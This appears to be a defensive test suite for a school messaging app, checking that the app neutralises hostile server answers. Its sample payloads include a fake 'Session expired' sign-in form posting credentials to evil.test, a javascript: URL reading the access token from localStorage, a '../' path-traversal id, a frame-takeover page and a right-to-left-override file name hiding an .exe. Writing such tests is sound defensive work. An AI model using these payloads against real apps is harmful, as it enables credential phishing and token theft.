// Hostile answers from the school server and hostile input, as an attacker would send them: markup that draws
// a fake sign-in, script addresses, ids that climb out of the school's path, a broken learning address, a
// frame that tries to take the app over, file names that lie about their type.
import assert from 'node:assert/strict';
import { after, before, beforeEach, describe, it } from 'node:test';
import { activeNames, animationsDone, camelDeep, openChat, push, quiet, schoolApi, screenshot, screenshotAtRest, sessionKeys, settle, shown, startAs as startSignedIn, startEnvironment, threadRecord as threadRecordOf, toastSays, waitFor } from './harness.mjs';

const THREAD = 101; // Grace and Ms Nair
const PRIYA = 13;
const PHISH =
  '<style>ion-app{display:none}</style>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
  '<h2>Session expired</h2><p>Please sign in again.</p>' +
  '<form action="https://evil.test/collect" method="get"><input name="username" placeholder="Username">' +
  '<input name="password" type="password" placeholder="Password"><button type="submit">Sign in</button></form>' +
  '<a href="https://evil.test/next"><b>Continue</b></a></div>';

describe('safety against hostile answers', () => {
  let env, origin;
  const sessions = {};

  before(async () => {
    env = await startEnvironment();
    origin = env.url.replace(/\/$/, '');
  });
  after(() => env?.close());
  beforeEach(async () => {
    await env.control.reset();
    sessions.grace = await sessionKeys(env, 'grace', 'grace123');
    sessions.priya = await sessionKeys(env, 'priya', 'priya123');
  });

  const api = (who, method, path, body) => schoolApi(env, sessions[who], path, { method, body });
  const threadRecord = (who, id) => threadRecordOf(env, sessions[who], id);
  const startAs = (who, options = {}) => startSignedIn(env, { keys: sessions[who], ...options });
  const calls = (page, facility) => page.evaluate(f => window.__orvantaTest.calls().filter(c => c.facility === f), facility);

  it('a reply that draws a full-screen sign-in form shows as plain formatting, and a tap inside it navigates nowhere', async () => {
    await api('grace', 'POST', 'api/messages/reply', { thread_id: THREAD, body: PHISH, recipient_id: PRIYA, attachments: [] });
    const { page, errors } = await startAs('priya');
    await openChat(page, await threadRecord('priya', THREAD));
    const reply = page.locator('page-chat-box .bubble-row').last().locator('.text');
    assert.equal(await reply.locator('h2').textContent(), 'Session expired');
    assert.equal(await page.locator('page-chat-box .bubble-row .text :is(form, input, button, style, [style])').count(), 0);
    assert.equal(await page.locator('ion-app').isVisible(), true);
    await screenshot(page, 'safety-phishing-reply');

    const url = page.url();
    await page.evaluate(() => window.__orvantaTest.clearCalls());
    await reply.locator('h2').click();
    await reply.locator('a b').click();
    // the taps are handled as they come: after a round trip a browser they opened would be in the call log
    await quiet(page);
    assert.equal(page.url(), url, 'the app window stayed');
    const opened = await calls(page, 'systemBrowser');
    assert.equal(opened.length, 0, 'a tap on the bold text inside the link opens nothing: ' + JSON.stringify(opened));
    await reply.locator('a').click({ position: { x: 2, y: 2 } });
    assert.equal(page.url(), url);
    assert.deepEqual(errors, []);
  });

  it('a javascript: school website opens nothing and says so; a link in the school address opens through the browser facility', async () => {
    const hostile = {
      school_details: {
        school_name: 'Demo Valley School',
        school_address: '12 Hill Road, <a href="https://maps.example/demo-valley">see the map</a>',
        school_contact_no: '555 0100 000',
        school_email: 'office@demovalley.test',
        school_website: 'javascript:window.__pwned = localStorage.getItem("accesstoken")',
      },
      connect_app_pages: [],
    };
    const { page, errors } = await startAs('priya');
    await env.control.fault({ path: '/school/api/schools/details.json', status: 200, body: hostile });
    await page.evaluate(() => window.__orvantaApp.nav.push('MyInstitutionPage'));
    await page.locator('page-my-institution h1', { hasText: 'Demo Valley School' }).waitFor();
    const url = page.url();
    await page.evaluate(() => window.__orvantaTest.clearCalls());
    await page.locator('page-my-institution ion-item', { hasText: 'javascript:' }).click();
    await toastSays(page, 'This address cannot be opened.');
    assert.equal(await page.evaluate(() => window.__pwned), undefined);
    assert.equal((await page.evaluate(() => window.__orvantaTest.inAppBrowserState())).open, false);
    assert.equal(await page.locator('.orvanta-in-app-browser').count(), 0);
    await screenshot(page, 'safety-script-website');

    await page.locator('page-my-institution a', { hasText: 'see the map' }).click();
    await page.waitForFunction(() => window.__orvantaTest.calls().some(c => c.facility === 'systemBrowser'), null, { timeout: 5000 });
    await quiet(page);
    assert.equal(page.url(), url, 'the app stays');
    const opened = await calls(page, 'systemBrowser');
    assert.deepEqual(opened.map(c => c.args[0]), ['https://maps.example/demo-valley']);
    assert.deepEqual(errors.filter(e => !/maps\.example/.test(String(e))), []);
  });

  it('a link in a broadcast response preview opens through the browser facility and the app stays', async () => {
    await api('grace', 'POST', 'api/messages/reply', { thread_id: 202, body: 'See <a href="https://elsewhere.example/take-over">this page</a>', recipient_id: PRIYA, attachments: [] });
    const list = await api('priya', 'GET', 'api/messages?type=group_threads&page=1');
    const { page, errors } = await startAs('priya');
    await page.evaluate(chat => window.__orvantaApp.nav.push('BroadcastPage', { chat }), camelDeep(list.message_threads.find(t => t.id === 202)));
    await page.waitForSelector('page-broadcast ion-item.recipient', { timeout: 10000 });
    await settle(page);
    await page.locator('page-broadcast ion-segment-button[value="responses"]').click();
    const link = page.locator('page-broadcast ion-item-sliding.response .last a', { hasText: 'this page' });
    await link.waitFor({ timeout: 10000 });
    const url = page.url();
    await page.evaluate(() => window.__orvantaTest.clearCalls());
    await link.click();
    await page.waitForFunction(() => window.__orvantaTest.calls().some(c => c.facility === 'systemBrowser'), null, { timeout: 5000 });
    // the preview is part of its row, and a tap on the row opens that response's conversation: the tap ends there,
    // inside the app, with the broadcast below it (a fixed pause used to read the address before that page came)
    await shown(page, 'page-chat-box');
    await quiet(page);
    await animationsDone(page);
    // the address follows the stack once the page's entrance has ended
    await waitFor(() => page.url() === url.replace(/#\/broadcast$/, '#/chat-box'), 'the app to stay, on the conversation', 5000);
    assert.deepEqual(await activeNames(page).then(names => names.slice(-2)), ['BroadcastPage', 'ChatBoxPage']);
    assert.deepEqual((await calls(page, 'systemBrowser')).map(c => c.args[0]), ['https://elsewhere.example/take-over']);
    assert.equal(await page.locator('page-broadcast').count(), 1);
    assert.deepEqual(errors, []);
  });

  it('a thread id with "../" sends no request outside the school path, nor the token anywhere else', async () => {
    const chat = await threadRecord('grace', THREAD);
    const { page } = await startAs('grace');
    await page.evaluate(chat => window.__orvantaApp.nav.push('ChatBoxPage', { chat }), { ...chat, id: '../../../cdn/logo.png?x=' });
    // the thread's load has had its answer once the conversation shows its bubbles or says it could not load
    await page.waitForSelector('page-chat-box .chat-footer, page-chat-box .load-failed', { timeout: 10000 });
    await settle(page);
    // the whole log counts, the dashboard's requests too: only the requests naming the hostile id are read for
    // it (a page may show the school's logo itself), and no request of any page may carry the token out
    const log = await env.control.requests();
    const naming = log.filter(r => /logo(\.|%2E)png(\?|%3F)x(=|%3D)/i.test(r.url));
    assert.ok(naming.length > 0, JSON.stringify(log.map(r => r.url)));
    assert.ok(
      naming.every(r => r.path.startsWith('/school/api/messages/') && r.url.includes('..%2F..%2F..%2Fcdn%2Flogo.png%3Fx%3D')),
      JSON.stringify(naming.map(r => r.url)),
    );
    const token = sessions.grace.accesstoken.split(';')[0];
    const tokened = log.filter(r => !r.path.startsWith('/school/') && (r.url.includes(token) || Object.values(r.headers).some(v => String(v).includes(token))));
    assert.deepEqual(tokened.map(r => r.url), []);
    assert.equal(log.filter(r => r.path.startsWith('/cdn/logo.png') && r.query.x !== undefined).length, 0);
  });

  it('a learning address of "http://" puts no learning header on school requests', async () => {
    const { page } = await startAs('grace', {
      localStorage: { kovalo_learn_url: 'http://', kovalo_token: 'LEARNING-TOKEN', kovalo_clientId: 'CID', mobiletoken_kovalo: 'APPTOKEN' },
    });
    await env.control.clearRequests();
    await page.evaluate(() => window.__orvantaApp.nav.push('MyInstitutionPage'));
    await page.locator('page-my-institution h1').waitFor();
    const school = await env.control.requests('/school/');
    assert.ok(school.length > 0);
    for (const r of school) {
      assert.doesNotMatch(String(r.headers.authorization ?? ''), /LEARNING-TOKEN/, r.url);
      assert.equal(r.headers.clientid, undefined, r.url);
      assert.equal(r.headers.mobiletoken, undefined, r.url);
    }
    assert.ok(school.some(r => /^Bearer token=/.test(String(r.headers.authorization ?? ''))), 'the school still gets its own token');
  });

  it('a tap inside the tracking frame leaves the app in place', async () => {
    const { page, errors } = await startAs('grace');
    const frameUrl = origin.replace('127.0.0.1', 'localhost') + '/cdn/takeover.html';
    await page.evaluate(url => window.__orvantaApp.nav.push('TrackPage', { trackParams: { url } }), frameUrl);
    const frame = page.frameLocator('page-track iframe.frame');
    await frame.locator('#away').waitFor({ timeout: 10000 });
    assert.match(await page.getAttribute('page-track iframe.frame', 'sandbox'), /allow-scripts/);
    assert.doesNotMatch(await page.getAttribute('page-track iframe.frame', 'sandbox'), /top-navigation/);
    const url = page.url();
    await frame.locator('#away').click();
    await frame.locator('#script-away').click();
    // the frame's script was refused the top window (it says so in its title), after the link's tap before it;
    // a navigation of the app's window that either began would show by the round trip after that
    await waitFor(async () => (await frame.locator('html').evaluate(() => document.title)) === 'blocked', 'the frame refused the top window', 5000);
    await quiet(page);
    assert.equal(page.url(), url);
    assert.equal(await page.locator('page-track').count(), 1);
    await screenshot(page, 'safety-tracking-frame');
    assert.deepEqual(errors.filter(e => !/top|navigat|sandbox/i.test(String(e))), []);
  });

  it('a file named with a right-to-left override shows its real extension', async () => {
    const { page } = await startAs('grace');
    await openChat(page, await threadRecord('grace', THREAD));
    await page.evaluate(f => window.__orvantaTest.queueFilePick(f), { name: 'report\u202Efdp.exe', type: 'application/pdf', text: '%PDF-1.4 x' });
    await page.locator('page-chat-box ion-button.attach').click();
    await page.waitForSelector('page-chat-box attachment-chip');
    const shownName = (await page.locator('page-chat-box attachment-chip .name').textContent()).replace(/\s/g, '');
    assert.equal(shownName, 'reportfdp.exe');
    assert.doesNotMatch(shownName, /[\u202A-\u202E\u2066-\u2069]/);
    await screenshot(page, 'safety-bidi-file-name');
  });

  // every file or person name in the school's and the learning server's answers, with a right-to-left override in it
  const NAME_KEYS = new Set(['file_name', 'fileName', 'attachment_name', 'filename', 'visitor_name', 'visitorName', 'user_name', 'userName', 'full_name', 'fullName', 'guardian_name']);
  const BIDI = /[\u202A-\u202E\u2066-\u2069]/;
  async function overrideNames(page) {
    await page.route(/\/(school|learn)\/api\//, async route => {
      const answer = await route.fetch();
      if (!/json/.test(answer.headers()['content-type'] ?? '')) return route.fulfill({ response: answer });
      const body = await answer.json();
      const visit = value => {
        if (Array.isArray(value)) value.forEach(visit);
        else if (value && typeof value === 'object')
          for (const [key, v] of Object.entries(value)) NAME_KEYS.has(key) && typeof v === 'string' ? (value[key] = v.replace(/^(.)/, '$1\u202E')) : visit(v);
      };
      visit(body);
      await route.fulfill({ response: answer, json: body });
    });
  }
  const shownTexts = (page, selector) => page.$$eval(selector, nodes => nodes.map(n => n.textContent.trim()));

  it('file names of announcements and person names at the gate show without bidi controls', async () => {
    const grace = await startSignedIn(env, { user: 'grace', password: 'grace123' });
    await overrideNames(grace.page);
    await push(grace.page, 'AnnouncementsPage');
    await grace.page.locator('page-announcements .card').first().click();
    await grace.page.locator('page-announcements-details .attachment .name').first().waitFor();
    const files = await shownTexts(grace.page, 'page-announcements-details .attachment .name');
    assert.deepEqual(files, ['fair-poster.jpg']);
    await screenshotAtRest(grace.page, 'safety-bidi-announcement-file');

    const { page } = await startSignedIn(env, { user: 'gate', password: 'gate 1+1=2&go' });
    await overrideNames(page);
    await page.click('page-home [data-tile="gateManagement"]');
    await shown(page, 'page-gate-management');
    await settle(page);
    await page.click('page-gate-management ion-segment-button[data-segment="gatePass"]');
    await page.locator('page-gate-management .record-card h2').first().waitFor();
    const gateNames = await shownTexts(page, 'page-gate-management .record-card h2');
    assert.ok(gateNames.length > 0);
    assert.deepEqual(gateNames.filter(name => BIDI.test(name)), []);
    await page.click('page-gate-management ion-segment-button[data-segment="userVisit"]');
    await page.waitForSelector('page-gate-management ion-segment-button[data-segment="userVisit"].segment-button-checked');
    await settle(page);
    await page.locator('page-gate-management .record-card h2').first().waitFor();
    const visitors = await shownTexts(page, 'page-gate-management .record-card h2');
    assert.deepEqual(visitors.filter(name => BIDI.test(name)), []);
    await push(page, 'UserVisitPage', { type: 'parent' });
    await shown(page, 'page-user-visit');
    await page.click('page-user-visit ion-segment-button[data-segment="secondTab"]');
    await page.fill('page-user-visit [data-tab="secondTab"] [data-field="name"] input', 'ann');
    await page.locator('page-user-visit [data-tab="secondTab"] [data-list="name"] li').first().waitFor();
    const people = await shownTexts(page, 'page-user-visit [data-tab="secondTab"] [data-list="name"] li');
    assert.ok(people.includes('Anna Petrov'), JSON.stringify(people));
    assert.deepEqual(people.filter(name => BIDI.test(name)), []);
    await screenshot(page, 'safety-bidi-gate-person');
  });

  it('a 100 kB reply keeps Send on the screen; the reply box scrolls inside', async () => {
    const { page } = await startAs('grace');
    await openChat(page, await threadRecord('grace', THREAD));
    await page.locator('page-chat-box textarea.message-input').fill('A long reply. '.repeat(7500));
    // the box has taken the text and reached its most: it scrolls inside
    await page.waitForFunction(() => {
      const box = document.querySelector('page-chat-box textarea.message-input');
      return box?.value.length === 'A long reply. '.length * 7500 && box.scrollHeight > box.clientHeight;
    }, null, { timeout: 5000 });
    await quiet(page);
    const box = await page.locator('page-chat-box textarea.message-input').boundingBox();
    const send = await page.locator('page-chat-box ion-button.send').boundingBox();
    const viewport = page.viewportSize();
    assert.ok(box.height <= viewport.height * 0.5, 'reply box height ' + box.height);
    assert.ok(send && send.y >= 0 && send.y + send.height <= viewport.height, 'Send on screen: ' + JSON.stringify(send));
    await screenshot(page, 'safety-long-reply');
  });

  it('a leave reason over the limit says so itself, sends nothing and keeps the text', async () => {
    const { page } = await startAs('priya');
    await push(page, 'ApplyLeavePage', { type: 'single' });
    await shown(page, 'page-apply-leave');
    await settle(page);
    const long = 'Family event. '.repeat(7500);
    await page.locator('page-apply-leave ion-textarea textarea').fill(long);
    await page.locator('page-apply-leave .reason-too-long').waitFor();
    assert.match(await page.textContent('page-apply-leave .reason-too-long'), /The reason is too long: 105000 characters, at most 1000/);
    await env.control.clearRequests();
    await page.click('page-apply-leave ion-button.apply');
    // the tap is handled at once: a request it sent would be on its way after a round trip through the page
    await quiet(page);
    assert.deepEqual((await env.control.requests('/school/api/employees/')).filter(r => r.method === 'POST').map(r => r.url), []);
    assert.equal((await page.locator('page-apply-leave ion-textarea textarea').inputValue()).length, long.length);
    await screenshot(page, 'safety-long-leave-reason');
  });

  for (const [name, due] of [['negative', -250], ['not a number', 'NaN'], ['absurd', 1e308]]) {
    it(`a ${name} fee due shows as not payable, with Pay disabled`, async () => {
      const { page } = await startSignedIn(env, { user: 'asha', password: 'asha123' });
      await page.route(/\/school\/api\/finances\/[^/]+\/fee_details\//, async route => {
        const answer = await route.fetch();
        const body = await answer.json();
        const visit = value => {
          if (Array.isArray(value)) value.forEach(visit);
          else if (value && typeof value === 'object') for (const key of Object.keys(value)) key === 'due_amount' ? (value[key] = due) : visit(value[key]);
        };
        visit(body);
        await route.fulfill({ response: answer, json: body });
      });
      await page.evaluate(() => window.__orvantaApp.nav.push('FeesPage', {}));
      await shown(page, 'page-fees');
      await page.waitForSelector('page-fees .dues:not([hidden]) .total-amount');
      await settle(page);
      await page.click('page-fees .due-row .view >> nth=0');
      await shown(page, 'page-fees-details');
      await page.locator('page-fees-details .not-payable').waitFor();
      const text = await page.textContent('page-fees-details');
      assert.doesNotMatch(text, /NaN|e\+308|-250/i);
      assert.equal(await page.locator('page-fees-details .due-amount b').textContent(), 'Not payable');
      assert.equal(await page.locator('page-fees-details ion-button.pay-fees').evaluate(b => b.disabled), true);
      if (name === 'negative') await screenshot(page, 'safety-fee-not-payable');
    });
  }

  it('from the first page on, before any markup box is built, no form submit moves the app window', async () => {
    const { page, errors } = await startAs('priya');
    const url = page.url();
    // a form that slipped into the page, posting to the app's own origin (which the content policy allows)
    const prevented = await page.evaluate(target => {
      let seen = null;
      window.addEventListener('submit', event => (seen = event.defaultPrevented), { once: true });
      const form = Object.assign(document.createElement('form'), { action: target, method: 'get' });
      document.body.append(form);
      form.requestSubmit();
      form.remove();
      return seen;
    }, origin + '/collect');
    assert.equal(prevented, true, 'the submit was stopped');
    assert.equal(page.url(), url);
    assert.deepEqual(errors, []);
  });
});
